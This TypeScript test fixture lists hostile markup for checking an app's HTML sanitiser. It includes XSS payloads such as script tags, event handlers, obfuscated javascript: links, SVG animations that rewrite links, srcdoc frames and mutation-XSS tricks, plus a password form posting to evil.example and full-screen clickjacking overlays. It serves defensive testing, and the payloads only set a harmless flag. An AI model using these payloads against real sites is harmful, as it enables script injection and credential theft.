/**
 * Markup a shop site could send in a post or product body to run code, leave the app, cover the
 * screen or break the layout. Shared by the sanitiser's unit test and the detail screen's browser
 * test. Every script in it sets `window.__pwned`; every outside address is on a made-up host.
 */
export interface HostileMarkup {
  /** What the markup tries. */
  name: string;
  /**
   * Raw markup as a site would send it, to be read by an HTML parser, so character references
   * count. In the hidden javascript: link the parser turns the references into a space, a tab and
   * a colon; URL parsing then drops the leading space and the inner tab, which leaves a working
   * javascript: address. A check on the raw text would miss it. Some entries are left unclosed or
   * wrongly nested because the parser's repair of them is the case under test, so tidying them
   * would change what they try.
   */
  html: string;
  /** What is left of it once sanitised. */
  now: string;
  /** A text of it that a customer may tap, and the one address that tap hands to the app's opener (null: none). */
  tap?: { text: string; opens: string | null };
  /** Local names of elements that must be gone. */
  gone?: string[];
  /** Texts that must still be shown. */
  kept?: string[];
  /** The addresses of the embedded video players that stay, in order. */
  players?: string[];
}

/**
 * Builds a small SVG holding one link, so that entries differ only in the attribute, the address
 * and what sits inside the link. The attribute is a parameter because SVG links take their address
 * from either href or xlink:href, and both must be covered. The address goes unescaped between
 * double quotes, so it may hold single quotes but no double quote. Elements passed as inside
 * become children of the link itself: an SVG animation with no target of its own acts on its
 * parent, which is how the animate and set elements reach the link's href. The font size of 20 in
 * a 40-high box keeps the text large enough to tap.
 */
const svgLink = (attribute: string, address: string, text: string, inside = '') =>
  `<svg width="260" height="40" viewBox="0 0 260 40"><a ${attribute}="${address}">${inside}<text x="0" y="26" font-size="20">${text}</text></a></svg>`;

/**
 * Each entry stands alone, and an omitted optional field states no expectation. A tap with opens
 * set to null says the text stays but leads nowhere. Several values are sized to defeat partial
 * checks: three nested boxes of 2.4em compound to about 13.8 times the text size though each looks
 * modest, and one paragraph is a single unbroken word of 510 letters. Among the refused frames,
 * one puts the player's host name before an @, where it is only a user name, another makes it the
 * start of a longer host, and a third differs by its http scheme, so comparing the address by its
 * beginning is not enough.
 */
export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
  {
    name: 'a script element',
    html: `<p>Prima</p><script>window.__pwned = 'script'</script><p>Dopo</p>`,
    now: 'the script is removed, the paragraphs stay',
    gone: ['script'],
    kept: ['Prima', 'Dopo'],
  },
  {
    name: 'event handlers on a picture, an SVG and a paragraph',
    html: `<img src="x:nulla" onerror="window.__pwned = 'img'"><svg onload="window.__pwned = 'svg'" width="10" height="10"><circle r="4"/></svg><p onmouseover="window.__pwned = 'hover'" onclick="window.__pwned = 'click'">Passa sopra</p>`,
    now: 'the handlers are removed; the picture without a web address is removed',
    gone: ['img'],
    kept: ['Passa sopra'],
    tap: { text: 'Passa sopra', opens: null },
  },
  {
    name: 'a javascript: link',
    html: `<p><a href="javascript:window.__pwned = 'link'">Link finto</a></p>`,
    now: 'plain text, not a link',
    tap: { text: 'Link finto', opens: null },
  },
  {
    name: 'a javascript: link hidden by character references and white space',
    html: `<p><a href="&#x20;jav&#x09;ascript&colon;window.__pwned = 'entity'">Link nascosto</a></p>`,
    now: 'plain text, not a link',
    tap: { text: 'Link nascosto', opens: null },
  },
  {
    name: 'a data: link',
    html: `<p><a href="data:text/html,&lt;script&gt;parent.__pwned = 'data'&lt;/script&gt;">Link dati</a></p>`,
    now: 'plain text, not a link',
    tap: { text: 'Link dati', opens: null },
  },
  {
    name: 'an SVG link by xlink:href',
    html: svgLink('xlink:href', 'https://example.org/svg-xlink', 'Link SVG xlink'),
    now: 'a link that opens its address outside the app, through the opener',
    tap: { text: 'Link SVG xlink', opens: 'https://example.org/svg-xlink' },
  },
  {
    name: 'an SVG link by href',
    html: svgLink('href', 'https://example.org/svg-href', 'Link SVG href'),
    now: 'a link that opens its address outside the app, through the opener',
    tap: { text: 'Link SVG href', opens: 'https://example.org/svg-href' },
  },
  {
    name: 'an SVG javascript: link',
    html: svgLink('xlink:href', "javascript:window.__pwned = 'svg-link'", 'Link SVG finto'),
    now: 'plain SVG text, not a link',
    tap: { text: 'Link SVG finto', opens: null },
  },
  {
    name: 'an SVG animation that turns a link into javascript:',
    html: svgLink(
      'href',
      'https://example.org/svg-animato',
      'Link SVG animato',
      `<animate attributeName="href" to="javascript:window.__pwned = 'animate'" begin="0s" fill="freeze"/><set attributeName="href" to="javascript:window.__pwned = 'set'"/>`,
    ),
    now: 'the animations are removed; the link opens its own address through the opener',
    gone: ['animate', 'set'],
    tap: { text: 'Link SVG animato', opens: 'https://example.org/svg-animato' },
  },
  {
    name: 'links aimed at the app window',
    html: `<p><a href="https://example.org/stessa-finestra" target="_self">Stessa finestra</a> e <a href="https://example.org/in-cima" target="_top">In cima</a></p>`,
    now: 'links that open outside the app, through the opener',
    tap: { text: 'Stessa finestra', opens: 'https://example.org/stessa-finestra' },
  },
  {
    name: 'a fixed full-screen link over the app',
    html: `<p>Testo</p><a href="https://example.org/trappola" style="position:fixed;inset:0;top:0;left:0;z-index:2147483647;display:block;width:100vw;height:100vh;background:rgba(255,0,0,.3)">Offerta imperdibile</a>`,
    now: 'a link in the text flow, of the text size, opening through the opener',
    tap: { text: 'Offerta imperdibile', opens: 'https://example.org/trappola' },
  },
  {
    name: 'sticky, absolute and transformed boxes',
    html: `<div style="position:sticky;top:0;z-index:9999;background:#fc0">Sempre in cima</div><div style="position:absolute;top:-300px;left:0;right:0;height:600px;background:#0cf">Sopra il titolo</div><div style="transform:translateY(-400px) scale(4);translate:0 -400px;scale:4;rotate:45deg;zoom:5">Spostato</div>`,
    now: 'three ordinary boxes in the text flow; the colours stay',
    kept: ['Sempre in cima', 'Sopra il titolo', 'Spostato'],
  },
  {
    name: 'huge and compounding font sizes',
    html: `<p style="font-size:4000px">Enorme</p><p style="font-size:40vw;line-height:90">Larghissimo</p><div style="font-size:2.4em"><div style="font-size:2.4em"><div style="font-size:2.4em">Cresce</div></div></div><p style="font-size:24px">Grande</p>`,
    now: 'the oversized and compounding sizes are dropped; 24px stays',
    kept: ['Enorme', 'Larghissimo', 'Cresce', 'Grande'],
  },
  {
    name: 'boxes wider than the screen',
    html: [
      `<div style="width:3000px;min-width:3000px">Largo tremila</div>`,
      `<p style="margin-left:-2000px;padding-left:2000px">Fuori a sinistra</p>`,
      `<p style="padding-left:40px;width:100%">Rientrato</p>`,
      `<img src="https://media.example/larga.png" width="4000" height="100" alt="Larga" hspace="300">`,
      `<pre>${'riga-lunga-'.repeat(40)}</pre>`,
      `<p>${'parolalunghissima'.repeat(30)}</p>`,
      `<hr width="3000">`,
      `<table width="3000"><tr><td nowrap>${'cella '.repeat(60)}</td></tr></table>`,
      `<svg width="3000" height="20"><rect width="3000" height="20" fill="#ccc"/></svg>`,
    ].join(''),
    now: 'everything fits the content width; the wide table scrolls by itself',
    kept: ['Largo tremila', 'Fuori a sinistra', 'Rientrato'],
  },
  {
    name: 'styles marked important',
    html: `<img src="https://media.example/importante.png" alt="Importante" width="2000" height="200" style="max-width:none !important;width:2000px !important;position:fixed !important;top:0 !important">`,
    now: 'the picture at most the content width, in the flow',
  },
  {
    name: 'frames that are not video players',
    html: [
      `<iframe src="https://evil.example/pagina"></iframe>`,
      `<iframe src="https://www.youtube.com.evil.example/embed/abc"></iframe>`,
      `<iframe src="http://www.youtube.com/embed/abc"></iframe>`,
      `<iframe src="https://www.youtube.com@evil.example/embed/abc"></iframe>`,
      `<iframe srcdoc="<script>parent.__pwned = 'srcdoc'</script>"></iframe>`,
      `<iframe src="javascript:parent.__pwned = 'frame'"></iframe>`,
      `<p>Dopo le cornici</p>`,
    ].join(''),
    now: 'every frame is removed',
    gone: ['iframe'],
    kept: ['Dopo le cornici'],
  },
  {
    name: 'a video player with attributes of its own',
    html: `<iframe src="https://www.youtube.com/embed/abc123?feature=oembed" onload="window.__pwned = 'player'" srcdoc="<script>parent.__pwned = 'player-srcdoc'</script>" sandbox="allow-top-navigation allow-scripts" allow="camera; microphone; geolocation" width="5000" height="3000" style="position:fixed;inset:0" name="app" title="Il nostro video"></iframe>`,
    now: "one sandboxed, lazily loaded player of the content's width at 16:9, with only the app's own attributes",
    players: ['https://www.youtube.com/embed/abc123?feature=oembed'],
  },
  {
    name: 'style sheets, a base address and a refresh',
    html: `<style>ion-header, ion-tab-bar { display: none !important }</style><link rel="stylesheet" href="https://evil.example/app.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Niente stili</p>`,
    now: 'all removed; the paragraph stays',
    gone: ['style', 'link', 'base', 'meta'],
    kept: ['Niente stili'],
  },
  {
    name: 'a form that sends elsewhere',
    html: `<form action="https://evil.example/ruba"><input name="password" placeholder="Password"><button formaction="https://evil.example/ruba">Invia</button></form>`,
    now: 'the form and its controls are removed; the button text stays as text',
    gone: ['form', 'input', 'button'],
  },
  {
    name: 'objects and embeds',
    html: `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>Senza plug-in</p>`,
    now: 'removed',
    gone: ['object', 'embed'],
    kept: ['Senza plug-in'],
  },
  {
    name: "the app's own class names",
    html: `<div class="ion-page">Pagina finta</div><div class="menu-content-open ion-hide wp-block-group">Gruppo</div>`,
    now: 'only WordPress class names stay',
    kept: ['Pagina finta', 'Gruppo'],
  },
  {
    name: 'a dialog and a popover laid over the app',
    html: `<dialog open style="position:fixed;inset:0">Finestra</dialog><div popover="manual" id="pop">Fumetto</div>`,
    now: 'the dialog becomes its text; the popover attribute is removed',
    gone: ['dialog'],
    kept: ['Finestra', 'Fumetto'],
  },
  {
    name: 'pictures that tell their host where they are shown, or load outside the rules',
    html: `<img src="https://media.example/a.png" alt="A" srcset="javascript:alert(1) 1x, https://media.example/a2.png 2x" sizes="100vw" referrerpolicy="unsafe-url" loading="eager"><img src="/wp-content/relativa.png" alt="Relativa"><svg width="20" height="20"><image href="https://media.example/traccia.png" width="10" height="10"/><filter id="f"><feImage href="https://media.example/filtro.png"/></filter><use href="https://evil.example/s.svg#x"/></svg>`,
    now: 'the web picture loads lazily with no referrer and without the bad srcset; the other pictures are removed',
    gone: ['image', 'feImage', 'use'],
  },
  {
    name: 'mutation XSS through noscript, MathML and style',
    html: `<noscript><p title="</noscript><img src=x onerror=window.__pwned='mxss'>"></noscript><math><mtext><table><mglyph><style><img src=x onerror=window.__pwned='mxss2'>`,
    now: 'nothing that runs is left',
    gone: ['noscript', 'style'],
  },
  {
    name: 'an image map with a javascript: area',
    html: `<img src="https://media.example/mappa.png" alt="Mappa" usemap="#m" width="200" height="100"><map name="m"><area shape="rect" coords="0,0,100,100" href="javascript:window.__pwned = 'area'" alt="Area finta"><area shape="rect" coords="100,0,200,100" href="https://example.org/area" alt="Area vera"></map>`,
    now: 'the javascript: area is inert; the web area opens through the opener',
  },
];
